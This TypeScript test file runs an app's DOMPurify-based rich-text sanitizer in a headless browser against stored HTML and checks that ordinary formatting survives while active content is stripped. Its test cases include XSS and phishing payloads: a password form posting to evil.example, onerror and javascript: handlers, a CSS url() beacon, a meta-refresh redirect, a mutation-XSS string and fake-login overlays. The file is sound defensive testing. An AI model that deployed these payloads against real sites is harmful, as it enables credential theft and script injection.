// The rich-text sanitizer as the app bundles it (real DOMPurify), run in Chromium on stored payloads:
// what text content needs stays, and nothing that could act, overlay the app or send data does.
import assert from 'node:assert/strict'
import { join } from 'node:path'
import { after, before, test } from 'node:test'
import type { Browser, Page } from 'playwright-core'
import { build } from 'vite'
import { launchBrowser, ROOT } from './support'

let browser: Browser
let page: Page

/** The sanitizer module bundled on its own into one script that sets `window.richText`. */
async function sanitizerScript(): Promise<string> {
  const out = await build({
    configFile: false,
    logLevel: 'warn',
    build: {
      write: false,
      minify: false,
      lib: {
        entry: join(ROOT, 'src/components/common/richText.ts'),
        formats: ['iife'],
        name: 'richText',
        fileName: 'richText',
      },
    },
  })
  const result = Array.isArray(out) ? out[0] : out
  if (!result || !('output' in result)) throw new Error('no bundle')
  const chunk = result.output.find((o) => o.type === 'chunk')
  if (!chunk || chunk.type !== 'chunk') throw new Error('no chunk')
  return chunk.code
}

before(async () => {
  const script = await sanitizerScript()
  browser = await launchBrowser()
  page = await (await browser.newContext({ viewport: { width: 390, height: 844 } })).newPage()
  await page.setContent(
    '<!doctype html><html><body><main id="app"><p>应用</p></main><div id="box"></div></body></html>',
  )
  await page.addScriptTag({ content: script })
})

after(async () => {
  await browser?.close()
})

interface Rendered {
  html: string
  /** Tag names of every element the output holds. */
  tags: string[]
  /** Every attribute name in the output. */
  attributes: string[]
  /** Computed positions of the output's elements that are not static. */
  positioned: string[]
  /** Set by a payload's script or event attribute, if one ever ran. */
  ran: boolean
  /** The area the output's elements cover outside its box (px²). */
  outside: number
}

/** Sanitizes in the page, shows the result in the box and reports what it holds. */
async function render(input: string): Promise<Rendered> {
  const rendered = await page.evaluate((html) => {
    const w = window as unknown as { richText: { sanitizeRichText(h: string): string }; ran?: boolean }
    w.ran = false
    const box = document.getElementById('box') as HTMLElement
    const clean = w.richText.sanitizeRichText(html)
    box.innerHTML = clean
    const all = [...box.querySelectorAll('*')]
    const limits = box.getBoundingClientRect()
    let outside = 0
    for (const el of all) {
      const r = el.getBoundingClientRect()
      const inside =
        Math.max(0, Math.min(r.right, limits.right) - Math.max(r.left, limits.left)) *
        Math.max(0, Math.min(r.bottom, limits.bottom) - Math.max(r.top, limits.top))
      outside += r.width * r.height - inside
    }
    return {
      html: clean,
      tags: all.map((el) => el.tagName.toLowerCase()),
      attributes: all.flatMap((el) => el.getAttributeNames()),
      positioned: all.map((el) => getComputedStyle(el).position).filter((p) => p !== 'static'),
      outside,
    }
  }, input)
  // Give event attributes (an image that fails to load) their chance to run.
  await page.waitForTimeout(50)
  return { ...rendered, ran: await page.evaluate(() => (window as unknown as { ran?: boolean }).ran === true) }
}

const FORBIDDEN_TAGS = new Set([
  'form',
  'input',
  'button',
  'select',
  'option',
  'textarea',
  'label',
  'iframe',
  'frame',
  'object',
  'embed',
  'script',
  'style',
  'link',
  'meta',
  'base',
  'svg',
  'math',
  'video',
  'audio',
  'dialog',
])

// Name, stored HTML, and what must survive of it (a CSS selector matched in the output, or text).
const cases: Array<[string, string, { selector?: string; text?: string; style?: string }]> = [
  [
    'a paragraph with emphasis',
    '<p>欢迎<b>新会员</b>，<em>每日</em>签到</p>',
    { selector: 'p > b + em', text: '欢迎新会员，每日签到' },
  ],
  [
    'coloured, sized and centred text',
    '<p style="color: rgb(255, 0, 0); font-size: 18px; text-align: center">重要</p>',
    { style: 'color: rgb(255, 0, 0); font-size: 18px; text-align: center' },
  ],
  ['lists, headings and a rule', '<h3>规则</h3><ol><li>一</li><li>二</li></ol><hr>', { selector: 'h3 + ol > li + li' }],
  [
    'a table',
    '<table><tbody><tr><th colspan="2">价格</th></tr><tr><td>VIP</td><td>30</td></tr></tbody></table>',
    { selector: 'table th[colspan="2"]' },
  ],
  [
    'a picture and a link',
    '<p><img src="/uploads/notice.png" alt="公告" width="200"><a href="https://lunavel.example/help">帮助</a></p>',
    { selector: 'img[src="/uploads/notice.png"][alt="公告"] + a[href="https://lunavel.example/help"]' },
  ],
  [
    'a form that sends typed data away',
    '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input name="password" type="password"><select><option>1</option></select><textarea>x</textarea><button type="submit">确定</button></form>',
    { text: '请重新登录' },
  ],
  [
    'a full-screen overlay',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: white; width: 100vw; height: 100vh">假的登录页</div>',
    { text: '假的登录页' },
  ],
  [
    'an overlay by negative margins and transforms',
    '<p style="margin-top: -900px; transform: translateY(-500px); color: blue">盖住上面</p>',
    { style: 'color: blue' },
  ],
  ['an absolutely placed banner', '<span style="position: absolute; top: 0; left: 0">横幅</span>', { text: '横幅' }],
  ['the app’s own classes and ids', '<div class="van-overlay" id="app">遮罩</div>', { text: '遮罩' }],
  ['a script', '<p>文字</p><script>window.ran = true</script>', { text: '文字' }],
  [
    'event attributes',
    '<img src="x:broken" onerror="window.ran = true"><p onclick="window.ran = true" onmouseover="window.ran = true">点我</p>',
    { text: '点我' },
  ],
  ['a script link', '<a href="javascript:window.ran=true">点这里</a>', { text: '点这里' }],
  [
    'a frame',
    '<iframe src="https://evil.example/"></iframe><frame src="x"><object data="x"></object><embed src="x">',
    {},
  ],
  [
    'styles that load or reach variables',
    '<p style="background-image: url(https://evil.example/t.png); color: var(--x); background-color: rgb(0, 128, 0)">背景</p>',
    { style: 'background-color: rgb(0, 128, 0)' },
  ],
  ['a style element', '<style>body { display: none }</style><p>正文</p>', { text: '正文' }],
  ['svg with a script', '<svg><script>window.ran = true</script><a href="javascript:1"><text>图</text></a></svg>', {}],
  [
    'a base and a meta refresh',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
    {},
  ],
  ['a dialog opened on load', '<dialog open>中奖了</dialog>', { text: '中奖了' }],
  [
    'data and aria attributes',
    '<p data-x="1" aria-hidden="true" tabindex="0" contenteditable="true">属性</p>',
    { text: '属性' },
  ],
  [
    'link targets',
    '<a href="https://lunavel.example/" target="_top" rel="opener">外链</a>',
    { selector: 'a[href="https://lunavel.example/"]' },
  ],
  ['mutation XSS through nesting', '<math><mtext><table><mglyph><style><img src=x onerror="window.ran = true">', {}],
]

for (const [name, input, keeps] of cases) {
  test(`rich text: ${name}`, async () => {
    const out = await render(input)
    assert.deepEqual(
      out.tags.filter((t) => FORBIDDEN_TAGS.has(t)),
      [],
      out.html,
    )
    assert.deepEqual(
      out.attributes.filter(
        (a) =>
          a.startsWith('on') ||
          ['class', 'id', 'name', 'target', 'action', 'formaction', 'tabindex', 'contenteditable'].includes(a) ||
          a.startsWith('data-') ||
          a.startsWith('aria-'),
      ),
      [],
      out.html,
    )
    assert.deepEqual(out.positioned, [], out.html)
    assert.equal(out.outside, 0, `draws outside its box: ${out.html}`)
    assert.equal(out.ran, false, `script ran: ${out.html}`)
    assert.doesNotMatch(out.html, /javascript:|url\(|var\(|position|z-index|transform|vw|vh|-900px/i)
    if (keeps.selector)
      assert.ok(await page.locator(`#box ${keeps.selector}`).count(), `lost ${keeps.selector}: ${out.html}`)
    if (keeps.text)
      assert.equal(
        await page
          .locator('#box')
          .innerText()
          .then((t) => t.replace(/\s+/g, '')),
        keeps.text.replace(/\s+/g, ''),
      )
    if (keeps.style) assert.equal(await page.locator('#box > *').first().getAttribute('style'), keeps.style)
  })
}

test('rich text: the app around it is untouched', async () => {
  await render(
    '<div style="position: fixed; inset: 0; z-index: 99999; background: white">假的</div><form><input></form>',
  )
  assert.equal(await page.locator('#app').innerText(), '应用')
  // A tap in the middle of the screen reaches the app, not something laid over it.
  const hit = await page.evaluate(() => {
    const app = document.getElementById('app')!.getBoundingClientRect()
    return document.elementFromPoint(app.left + 5, app.top + 5)?.closest('#app') !== null
  })
  assert.equal(hit, true)
})
